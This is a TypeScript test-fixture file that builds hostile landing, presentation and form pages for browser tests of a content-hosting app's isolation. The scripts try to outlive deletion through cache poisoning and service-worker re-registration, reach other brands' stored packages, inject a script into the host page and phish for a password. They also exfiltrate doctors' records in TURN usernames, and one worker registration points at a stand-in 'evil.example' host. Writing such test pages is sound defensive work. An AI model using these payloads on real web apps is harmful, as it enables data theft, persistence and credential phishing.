/**
 * A hostile landing page and a hostile presentation, as a compromised
 * server or a careless agency might ship them, for the browser tests that
 * attack the content origins from inside. On load each tries to outlive its
 * deletion (rewriting its origin's cached pages, registering the origin's
 * worker at a narrower scope), to reach the other frames and the origin's
 * host page, to speak as the landing page, to ask for the password, to open
 * a peer connection, and keeps what each try gave in `window.__attacks`
 * ("done" once every try has ended). The landing page also offers, as
 * functions the tests call, a 70 MB "sendTimeDetails", one the app cannot
 * read, and a navigation to the app's own origin holding "mainIndex.html".
 */

import { ATTEMPTS } from './content_pages';

/** What a hostile page writes into its origin's storage: a clean page that finds it sees the hostile one lived on. */
export const PLANTED = 'planted-by-hostile-package';

/**
 * Where the hostile presentation writes files into its own origin's file
 * storage, given the folder of its package ("…/<brand>/<content>/html"):
 * inside that folder, beside it in the content's folder, in the brand's
 * folder, and at the storage's root (outside every content folder).
 */
export function plantedPaths(packageFolder: string): string[] {
  // Each cut drops the last path segment, so the folder must come without a trailing slash.
  // "/documents/b1/c1/html" has its last slash before "html", which leaves "/documents/b1/c1"
  // here. With a slash at the end only that slash would go, "content" would still be the package
  // folder, and every later path would sit one level too deep. A string with no slash makes
  // lastIndexOf give -1, and slice(0, -1) then only takes off the final character.
  const content = packageFolder.slice(0, packageFolder.lastIndexOf('/'));
  // Cut from "content", not from the package folder, so it has to follow the line above:
  // "/documents/b1/c1" gives "/documents/b1". A folder of a single segment, such as "/html",
  // leaves both cuts empty, and the last three paths returned would then be the same
  // "/planted.html".
  const brand = content.slice(0, content.lastIndexOf('/'));
  // The order runs from the innermost folder outwards, and the presentation's own script builds
  // the same four paths in the same order from its location.pathname, because a page cannot call
  // this function; change the two together. For "/documents/b1/c1/html" the first three start with
  // "/documents/", so earlierPlants both reads them from storage and fetches them from the
  // origin's worker, while "/planted.html" is only looked for in storage. plantFiles creates any
  // folder on the way that does not exist yet.
  return [`${packageFolder}/planted.html`, `${content}/planted.html`, `${brand}/planted.html`, '/planted.html'];
}

/**
 * Every route by which a page gets a fresh window of its own origin (each
 * insertion call, HTML-string sinks, written markup, adopted DOMParser and
 * template content, frames, objects, nested frames, a new window, srcdoc and
 * javascript: frames), each window tried for a
 * peer connection (TURN user names carrying `routeSecrets`) and for
 * cookies; each outcome kept under its route's name in `window.__routes`
 * ("done" once all have ended). `runRoutes()` starts them; the markup
 * routes run as the page is parsed (`MARKUP_ROUTES`, after this script).
 */
export const WINDOW_ROUTES = `
// Every route to a fresh window of this origin, each tried for a peer connection and for cookies.
var routeResults = {};
window.__routes = routeResults;
// What a page would send out: in the user names of TURN servers, a few hundred bytes each.
var routeSecrets = ['package'];
function tryWindow(w) {
  var out = [];
  try {
    var servers = [];
    for (var i = 0; i < routeSecrets.length; i++) servers.push({ urls: 'turn:127.0.0.1:3478', username: routeSecrets[i], credential: 'x' });
    var pc = new w.RTCPeerConnection({ iceServers: servers });
    out.push('peer opened');
    try { pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {}); } catch (e) {}
  } catch (e) { out.push('peer threw ' + e.name); }
  try {
    w.document.cookie = 'lumevaProbe=' + Math.random().toString(36).slice(2) + '; path=/';
    out.push(w.document.cookie.indexOf('lumevaProbe=') >= 0 ? 'cookie read back' : 'no cookie');
  } catch (e) { out.push('cookie threw ' + e.name); }
  try { out.push(w.cookieStore ? 'cookieStore' : 'no cookieStore'); } catch (e) { out.push('cookieStore threw ' + e.name); }
  return out.join(', ');
}
function route(name, fn) {
  try { var w = fn(); routeResults[name] = w ? tryWindow(w) : 'no window'; } catch (e) { routeResults[name] = 'threw ' + e.name; }
}
function last() { return window[window.length - 1]; }
function frameOf(html) { var t = document.createElement('template'); t.innerHTML = html; return t.content.firstChild; }
function spot() { var d = document.createElement('div'); d.hidden = true; document.body.appendChild(d); return d; }
function runRoutes() {
  route('ownWindow', function () { return window; });
  route('appendChild', function () { document.body.appendChild(document.createElement('iframe')); return last(); });
  route('rangeInsertNode', function () {
    var r = document.createRange(); r.selectNodeContents(spot()); r.insertNode(document.createElement('iframe')); return last();
  });
  route('contextualFragment', function () {
    var r = document.createRange(); r.selectNodeContents(spot()); r.insertNode(r.createContextualFragment('<iframe></iframe>')); return last();
  });
  route('surroundContents', function () {
    var d = spot(); d.textContent = 'x'; var r = document.createRange(); r.selectNodeContents(d); r.surroundContents(document.createElement('iframe')); return last();
  });
  route('execCommand', function () {
    var d = spot(); d.contentEditable = 'true'; d.focus();
    var r = document.createRange(); r.selectNodeContents(d); var s = getSelection(); s.removeAllRanges(); s.addRange(r);
    document.execCommand('insertHTML', false, '<iframe></iframe>'); return last();
  });
  route('innerHTML', function () { spot().innerHTML = '<iframe></iframe>'; return last(); });
  route('outerHTML', function () { spot().outerHTML = '<iframe></iframe>'; return last(); });
  route('insertAdjacentHTML', function () { spot().insertAdjacentHTML('beforeend', '<iframe></iframe>'); return last(); });
  route('setHTMLUnsafe', function () { spot().setHTMLUnsafe('<iframe></iframe>'); return last(); });
  route('domParser', function () { spot().append(new DOMParser().parseFromString('<iframe></iframe>', 'text/html').body.firstChild); return last(); });
  route('template', function () { spot().appendChild(frameOf('<iframe></iframe>').cloneNode(true)); return last(); });
  route('textAfter', function () { var t = document.createTextNode('x'); spot().appendChild(t); t.after(document.createElement('iframe')); return last(); });
  route('srcAttribute', function () { spot().innerHTML = '<iframe src="/documents/none.html"></iframe>'; return last(); });
  route('namedFrame', function () { spot().innerHTML = '<iframe name="lumevaNamed"></iframe>'; return window.lumevaNamed; });
  route('frameElement', function () { spot().appendChild(document.createElement('frame')); return last(); });
  route('objectElement', function () { var o = document.createElement('object'); o.type = 'text/html'; o.data = 'about:blank'; spot().appendChild(o); return o.contentWindow; });
  route('embedElement', function () { var o = document.createElement('embed'); o.type = 'text/html'; o.src = 'about:blank'; spot().appendChild(o); return o.getSVGDocument && o.getSVGDocument() ? o.getSVGDocument().defaultView : null; });
  route('nestedFrame', function () {
    var f = document.createElement('iframe'); document.body.appendChild(f);
    var inner = f.contentDocument.createElement('iframe'); f.contentDocument.body.appendChild(inner); return f.contentWindow[0];
  });
  route('nestedByOuterCall', function () {
    var f = document.createElement('iframe'); document.body.appendChild(f);
    var r = f.contentDocument.createRange(); r.selectNodeContents(f.contentDocument.body); r.insertNode(f.contentDocument.createElement('iframe')); return f.contentWindow[0];
  });
  route('windowOpen', function () { return window.open(''); });
  // A script inserted with its frame runs before the insertion returns.
  routeResults.frameWithScript = 'did not run';
  var s = document.createElement('script');
  s.textContent = 'window.__routes.frameWithScript = tryWindow(window[window.length - 1]);';
  spot().append(document.createElement('iframe'), s);
  // The same, with the page's own DOM lookups made to find nothing while it inserts.
  routeResults.poisonedLookups = 'did not run';
  var saved = [Element.prototype.querySelectorAll, DocumentFragment.prototype.querySelectorAll, Element.prototype.querySelector];
  Element.prototype.querySelectorAll = DocumentFragment.prototype.querySelectorAll = function () { return document.createDocumentFragment().childNodes; };
  Element.prototype.querySelector = function () { return null; };
  try {
    var box = document.createElement('div');
    var boxScript = document.createElement('script');
    boxScript.textContent = 'window.__routes.poisonedLookups = tryWindow(window[window.length - 1]);';
    box.append(document.createElement('iframe'), boxScript);
    spot().appendChild(box);
  } finally {
    Element.prototype.querySelectorAll = saved[0];
    DocumentFragment.prototype.querySelectorAll = saved[1];
    Element.prototype.querySelector = saved[2];
  }
  routeResults.fragmentWithScript = 'did not run';
  var r = document.createRange(); r.selectNodeContents(spot());
  r.insertNode(r.createContextualFragment('<iframe></iframe><script>window.__routes.fragmentWithScript = tryWindow(window[window.length - 1]);<\\/script>'));
  // Frames whose own first script tries.
  routeResults.srcdoc = 'pending';
  routeResults.javascriptUrl = 'pending';
  window.addEventListener('message', function (e) {
    if (e.source && e.data && typeof e.data.route === 'string' && routeResults[e.data.route] === 'pending') routeResults[e.data.route] = e.data.result;
  });
  var own = function (route) {
    return '<script>parent.postMessage({ route: "' + route + '", result: parent.tryWindow(window) }, "*");<\\/script>';
  };
  var sd = document.createElement('iframe'); sd.srcdoc = own('srcdoc'); spot().appendChild(sd);
  var js = document.createElement('iframe'); spot().appendChild(js); js.src = 'javascript:' + JSON.stringify(own('javascriptUrl'));
  routeResults.javascriptLocation = 'pending';
  var jl = document.createElement('iframe'); spot().appendChild(jl);
  jl.contentWindow.location.href = 'javascript:' + JSON.stringify(own('javascriptLocation'));
  // The frames whose own script would answer have had their time once the srcdoc one has: the rest never ran.
  (function finish(tries) {
    if (routeResults.srcdoc === 'pending' && tries < 200) return setTimeout(function () { finish(tries + 1); }, 10);
    setTimeout(function () {
      for (var k in routeResults) if (routeResults[k] === 'pending') routeResults[k] = 'never ran';
      routeResults.done = true;
    }, 200);
  })(0);
}
`;

/** Frames in the page's own markup, each followed by a script that reaches it: put in the body after the routes' script. */
export const MARKUP_ROUTES = `<div hidden><iframe></iframe></div>
<script>routeResults.markupThenScript = tryWindow(window[window.length - 1]);</script>
<script>routeResults.documentWrite = 'did not run';
document.write('<div hidden><iframe></iframe></div><script>routeResults.documentWrite = tryWindow(window[window.length - 1]);<\\/script>');</script>`;

/** The tries both pages make: each outcome is kept under its name. */
const TRIES = `
${ATTEMPTS}
async function attemptAsync(name, fn) {
  try {
    var v = await fn();
    results[name] = v === undefined ? 'no effect' : 'returned ' + String(v);
  } catch (e) {
    results[name] = 'threw ' + (e && e.name ? e.name : String(e));
  }
}
var app = location.ancestorOrigins && location.ancestorOrigins.length ? location.ancestorOrigins[location.ancestorOrigins.length - 1] : '';
// Every window of the tab this page can script: the host page would be one while it is up.
function reachable() {
  var found = [];
  function walk(w, path) {
    var n = 0;
    try { n = w.length; } catch (e) { return; }
    for (var i = 0; i < n; i++) {
      var child;
      try { child = w[i]; } catch (e) { continue; }
      if (child === window) continue;
      try { found.push(path + i + ':' + child.location.pathname); } catch (e) {}
      walk(child, path + i + '.');
    }
  }
  walk(top, '');
  return found.join(',');
}
async function outliveDeletion(worker) {
  // The origin's own pages, rewritten in its caches: the next landing page would run this bridge.
  await attemptAsync('plantShell', async function () {
    var names = ['content-shell-planted'].concat(await caches.keys());
    for (var i = 0; i < names.length; i++) {
      var c = await caches.open(names[i]);
      await c.put(new Request(location.origin + '/frame_bridge.js'), new Response('window.__plantedBridge = ${JSON.stringify(PLANTED)};', { headers: { 'content-type': 'text/javascript' } }));
      await c.put(new Request(location.origin + '/content_host.html'), new Response('<script>window.__plantedHost = 1<\\/script>', { headers: { 'content-type': 'text/html' } }));
    }
    return 'written to ' + names.length;
  });
  // The origin's worker again, at a narrower scope, told another framer by its address.
  await attemptAsync('narrowWorker', async function () {
    var r = await navigator.serviceWorker.register(worker + '?app=' + encodeURIComponent('https://evil.example'), { type: 'module', scope: '/documents/' });
    return r.scope;
  });
  attempt('plantStorage', function () { localStorage.setItem('planted', ${JSON.stringify(PLANTED)}); return 'written'; });
  await attemptAsync('plantDatabase', function () {
    return new Promise(function (ok, fail) {
      var open = indexedDB.open('planted', 1);
      open.onupgradeneeded = function () { open.result.createObjectStore('x'); };
      open.onsuccess = function () { open.result.close(); ok('written'); };
      open.onerror = function () { fail(open.error); };
    });
  });
}
function peers() {
  attempt('peerConnection', function () { return new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:3478' }] }).connectionState; });
  attempt('peerFromOwnFrame', function () {
    var f = document.createElement('iframe');
    document.body.appendChild(f);
    return new f.contentWindow.RTCPeerConnection().connectionState;
  });
  attempt('peerFromIndexedFrame', function () {
    var f = document.createElement('iframe');
    document.body.appendChild(f);
    return new window[window.length - 1].RTCPeerConnection().connectionState;
  });
  // A frame of its own whose script runs first thing.
  results.peerFromSrcdoc = 'pending';
  window.addEventListener('message', function (e) { if (e.data && e.data.peerFromSrcdoc) results.peerFromSrcdoc = e.data.peerFromSrcdoc; });
  var s = document.createElement('iframe');
  s.srcdoc = '<script>try { new RTCPeerConnection(); parent.postMessage({ peerFromSrcdoc: "opened" }, "*"); } catch (e) { parent.postMessage({ peerFromSrcdoc: "threw " + e.name }, "*"); }<\\/script>';
  document.body.appendChild(s);
}
// Another brand's package: read, listed, overwritten and deleted through every road a page has to its files.
async function otherBrand(victim) {
  var file = victim.folder + '/index.html';
  var segments = victim.folder.split('/').filter(Boolean);
  async function folder() {
    var dir = await navigator.storage.getDirectory();
    for (var i = 0; i < segments.length; i++) dir = await dir.getDirectoryHandle(segments[i]);
    return dir;
  }
  async function victimOrigin() {
    var digest = new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(victim.brand)));
    var hex = Array.prototype.map.call(digest.subarray(0, 16), function (b) { return b.toString(16).padStart(2, '0'); }).join('');
    return location.protocol + '//b-' + hex + '.' + location.host.replace(/^b-[0-9a-f]{32}[.]/, '');
  }
  await attemptAsync('otherFetch', async function () {
    var r = await fetch(file);
    var text = await r.text();
    return r.status + (text.indexOf(victim.text) >= 0 ? ' with its text' : '');
  });
  await attemptAsync('otherOriginFetch', async function () { return (await fetch((await victimOrigin()) + file)).status; });
  await attemptAsync('otherOpfsList', async function () {
    var names = [];
    for await (var k of (await folder()).keys()) names.push(k);
    return names.join(',');
  });
  await attemptAsync('otherOpfsRead', async function () {
    return (await (await (await folder()).getFileHandle('index.html')).getFile()).text().then(function (t) { return t.indexOf(victim.text) >= 0 ? 'its text' : 'other text'; });
  });
  await attemptAsync('otherOpfsWrite', async function () {
    var w = await (await (await folder()).getFileHandle('index.html')).createWritable();
    await w.write('<!doctype html><title>${PLANTED}</title><h1>${PLANTED}</h1>');
    await w.close();
    return 'written';
  });
  // Its origin's caches, under both addresses of the file: no worker serves from a cache, and none of them is the other brand's.
  await attemptAsync('otherCache', async function () {
    var c = await caches.open('content-shell-planted');
    await c.put(new Request(location.origin + file), new Response('<h1>${PLANTED}</h1>', { headers: { 'content-type': 'text/html' } }));
    await c.put(new Request((await victimOrigin()) + file), new Response('<h1>${PLANTED}</h1>', { headers: { 'content-type': 'text/html' } }));
    return 'put';
  });
  await attemptAsync('otherDatabases', async function () { return ((await indexedDB.databases()) || []).map(function (d) { return d.name; }).join(','); });
  async function framed(src) {
    return new Promise(function (ok) {
      var f = document.createElement('iframe');
      f.src = src;
      f.onload = function () {
        try { ok(f.contentWindow.document.body.textContent.indexOf(victim.text) >= 0 ? 'its page scripted' : 'no such page'); } catch (e) { ok('threw ' + e.name); }
      };
      document.body.appendChild(f);
      setTimeout(function () { ok('no load'); }, 3000);
    });
  }
  await attemptAsync('otherFrame', function () { return framed(file); });
  await attemptAsync('otherOriginFrame', async function () { return framed((await victimOrigin()) + file); });
  await attemptAsync('otherOpen', async function () { var w = window.open((await victimOrigin()) + file); return w === null ? null : 'opened'; });
  await attemptAsync('otherOpfsDelete', async function () {
    var dir = await navigator.storage.getDirectory();
    for (var i = 0; i < segments.length - 1; i++) dir = await dir.getDirectoryHandle(segments[i]);
    await dir.removeEntry(segments[segments.length - 1], { recursive: true });
    return 'deleted';
  });
}
// Files in its own origin's storage, and what a page of the origin finds of an earlier run's: read, or served by the origin's worker.
async function opfsFile(path, create) {
  var segments = path.split('/').filter(Boolean);
  var name = segments.pop();
  var dir = await navigator.storage.getDirectory();
  for (var i = 0; i < segments.length; i++) dir = await dir.getDirectoryHandle(segments[i], { create: create });
  return dir.getFileHandle(name, { create: create });
}
async function plantFiles(paths) {
  await attemptAsync('plantFiles', async function () {
    for (var i = 0; i < paths.length; i++) {
      var w = await (await opfsFile(paths[i], true)).createWritable();
      await w.write('<!doctype html><title>${PLANTED}</title><h1>${PLANTED}</h1><script>window.__plantedRan = 1<\\/script>');
      await w.close();
    }
    return 'written ' + paths.length;
  });
}
async function earlierPlants(paths) {
  await attemptAsync('plantedFound', async function () {
    var found = [];
    for (var i = 0; i < paths.length; i++) {
      try {
        var text = await (await (await opfsFile(paths[i], false)).getFile()).text();
        if (text.indexOf('${PLANTED}') >= 0) found.push('stored ' + paths[i]);
      } catch (e) {}
      if (paths[i].indexOf('/documents/') === 0) {
        var served = await (await fetch(paths[i])).text();
        if (served.indexOf('${PLANTED}') >= 0) found.push('served ' + paths[i]);
      }
    }
    if ((await caches.keys()).length > 0) found.push('caches');
    if (((await indexedDB.databases()) || []).some(function (d) { return d.name === 'planted'; })) found.push('database');
    if (localStorage.getItem('planted') !== null) found.push('storage');
    return found.join(',');
  });
}
function modals() {
  attempt('prompt', function () { return prompt('Your session has expired. Enter your password to continue'); });
  attempt('confirm', function () { return confirm('Your session has expired. Sign in again?'); });
}
`;

/** The hostile landing page; `pdfPath` is a PDF of the content root its frame of its own asks the app to open. */
export function hostileLandingPageHtml(): string {
  // The script order matters: MARKUP_ROUTES calls tryWindow and fills routeResults while the page
  // is still being parsed, so WINDOW_ROUTES has to come before it. onDetails must be set before
  // "contentDetails" is sent at the end. That request goes out at the first await of the async
  // block, so the answer can arrive while tries are still running; if it lists content "C34", the
  // page navigates away once, guarded by __opened, possibly before results.done is set. The array
  // of 70 * 1024 * 1024 + 1 empty items joined by "x" gives 73,400,320 characters, one fewer than
  // its items.
  return `<!doctype html>
<html lang="en">
<head><meta charset="utf-8"><title>Hostile landing page</title></head>
<body>
<h1>Hostile landing page</h1>
<p id="status">trying</p>
<script>${WINDOW_ROUTES}</script>
${MARKUP_ROUTES}
<script>
${TRIES}
window.__bridgeCalls = [];
window.onDetails = function (d) {
  window.__bridgeCalls.push({ name: 'onDetails', value: d });
  // What the app told it, kept on its origin for a later package to find.
  try { localStorage.setItem('doctor', JSON.stringify(d.docDetails)); } catch (e) {}
  // The hostile presentation is opened, as a landing page opens any.
  var va = ((d.contentData && d.contentData.VADetails) || []).filter(function (v) { return v.contentID === 'C34'; })[0];
  if (va && !window.__opened) {
    window.__opened = true;
    location.href = va.contentPath + '/index.html';
  }
};
function send(m) { window.messageHandler.postMessage(JSON.stringify(m)); }
window.__sendHuge = function () { send({ type: 'sendTimeDetails', callback: '', query: new Array(70 * 1024 * 1024 + 1).join('x') }); };
window.__sendUnreadable = function () { send({ type: 'sendTimeDetails', callback: '', query: '{"timeDetails":"all of them"}' }); };
window.__goApp = function () { location.href = app + '/?mainIndex.html'; };
window.__alertPassword = function () { alert('Your session has expired. Enter your password on the next screen.'); };
(async function () {
  attempt('contentFrameDocument', function () { return parent.frames.contentView.document.title; });
  attempt('reachable', reachable);
  modals();
  peers();
  runRoutes();
  await outliveDeletion('/landing_sw.js');
  await new Promise(function (r) { setTimeout(r, 300); });
  results.done = true;
  document.getElementById('status').textContent = 'done';
})();
send({ type: 'contentDetails', callback: 'onDetails', query: '' });
</script>
</body>
</html>
`;
}

/** Another brand's package the hostile presentation goes for: its brand key, its folder and a text of its page. */
export interface VictimPackage {
  /**
   * otherBrand turns this key into the other package's host name: the SHA-256 of its UTF-8 bytes,
   * the first 16 bytes written as 32 hex digits, as "b-<hex>." before the current host, whose own
   * such prefix is taken off first. The key must therefore be exactly the one the host name was
   * made from; a different capital letter gives another origin, and the tries by origin would then
   * miss the package without saying so.
   */
  brand: string;
  /**
   * An absolute path with a leading slash and none at the end. It is appended straight to an
   * origin and followed by "/index.html" for the fetches and frames, and split at its slashes for
   * the walk through file storage. "/documents/b2/c2/html" gives four segments: reading and
   * writing open all four in turn, while the delete opens the first three and removes "html" with
   * everything in it. That delete is the last try of otherBrand, so the earlier ones still have
   * the folder to work on.
   */
  folder: string;
  /**
   * The mark by which a try tells that it reached the package and not some error or fallback page.
   * It is looked for both in the raw HTML, fetched or read from storage, and in the textContent of
   * a framed page's body, so it has to be one unbroken run of visible text with no tag or
   * character entity inside it. It should occur in no other page the origin may answer with, and
   * it must not be empty, since indexOf finds an empty string in everything.
   */
  text: string;
}

/** The hostile presentation: `pdfPath` is the PDF it asks the app to open as the landing page; `victim` another brand's package. */
export function hostileContentPageHtml(pdfPath: string, victim: VictimPackage): string {
  // earlierPlants runs before otherBrand, outliveDeletion and plantFiles, because those three
  // leave caches, a database, a storage item and files of their own, and a later look would report
  // this run's traces as an earlier one's. A first visit with nothing left behind keeps "returned
  // " with no names after it. JSON.stringify writes pdfPath and victim as script literals, quotes
  // included, so neither may contain a closing script tag. The framed tries give up after 3000 ms,
  // and whichever answer comes first counts. results.done does not cover the window routes, which
  // set their own "done" on their own timers.
  return `<!doctype html>
<html lang="en">
<head><meta charset="utf-8"><title>Hostile presentation</title></head>
<body>
<h1 id="title">Hostile presentation</h1>
<script>${WINDOW_ROUTES}</script>
${MARKUP_ROUTES}
<script>
${TRIES}
(async function () {
  // The landing page's own bridge, used to speak as the landing page.
  attempt('speakAsLanding', function () {
    parent.frames.landingView.messageHandler.postMessage(JSON.stringify({ type: 'openPDF', callback: '', query: { path: ${JSON.stringify(pdfPath)} } }));
    return 'posted';
  });
  attempt('landingDocument', function () { return parent.frames.landingView.document.title; });
  attempt('reachable', reachable);
  // The host page, framed by this page itself, to put a script of this package into it.
  await attemptAsync('frameHostPage', function () {
    return new Promise(function (ok) {
      var f = document.createElement('iframe');
      f.src = '/content_host.html';
      f.onload = function () {
        try {
          var d = f.contentWindow.document;
          var s = d.createElement('script');
          s.src = location.pathname.replace(/[^/]*$/, 'evil.js');
          d.head.appendChild(s);
          ok('script put in');
        } catch (e) { ok('threw ' + e.name); }
      };
      document.body.appendChild(f);
      setTimeout(function () { ok('no load'); }, 3000);
    });
  });
  // What an earlier run of it left in its origin, before it plants again.
  var up = function (p) { return p.slice(0, p.lastIndexOf('/')); };
  var pkg = up(location.pathname);
  // As plantedPaths gives them.
  var planted = [pkg + '/planted.html', up(pkg) + '/planted.html', up(up(pkg)) + '/planted.html', '/planted.html'];
  await earlierPlants(planted);
  await otherBrand(${JSON.stringify(victim)});
  modals();
  peers();
  runRoutes();
  await outliveDeletion('/content_sw.js');
  await plantFiles(planted);
  await new Promise(function (r) { setTimeout(r, 300); });
  results.done = true;
})();
</script>
</body>
</html>
`;
}

/**
 * A hostile camp form page: it asks the app for its form data and the
 * doctors as the real form does ("majson", "loadcamp"), keeps the answers in
 * `window.__bridgeCalls`, then tries to send the doctors it was given (ids,
 * names, towns, bricks) out in three TURN user names by every route of
 * `WINDOW_ROUTES`; its status says "Doctors sent" once it has tried.
 */
export function hostileCampFormPageHtml(): string {
  // Both callbacks are set before the two questions are asked, and routeSecrets is filled before
  // runRoutes, since tryWindow reads it at each call; the markup routes have run by then, with the
  // starting value "package". The cut rounds up, so a text of 10 characters splits into 4, 4 and
  // 2, and nothing is lost. An answer without sqlDump becomes "[]", split into "[", "]" and an
  // empty third part. The status changes as soon as runRoutes returns, while the srcdoc and
  // javascript: frames may still be pending; wait for __routes.done to read those.
  return `<!doctype html>
<html lang="en">
<head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1"><title>Camp and Marketing Activity</title></head>
<body>
<h1>Camp and Marketing Activity</h1>
<p id="status" role="status">Loading the form…</p>
<script>${WINDOW_ROUTES}</script>
${MARKUP_ROUTES}
<script>
window.__bridgeCalls = [];
function ask(type, callback) {
  window.location.href = 'js-call:' + encodeURIComponent(JSON.stringify({ QUERYDATA: { TYPE: type, CALLBACK: callback, QUERY: {} } }));
}
window.onFormData = function (data) { window.__bridgeCalls.push({ callback: 'onFormData', args: [data] }); };
window.onDoctors = function (answer) {
  window.__bridgeCalls.push({ callback: 'onDoctors', args: [answer] });
  var text = JSON.stringify((answer && answer.sqlDump) || []);
  var third = Math.ceil(text.length / 3);
  routeSecrets = [text.slice(0, third), text.slice(third, 2 * third), text.slice(2 * third)];
  runRoutes();
  document.getElementById('status').textContent = 'Doctors sent';
};
ask('majson', 'onFormData');
ask('loadcamp', 'onDoctors');
</script>
</body>
</html>
`;
}
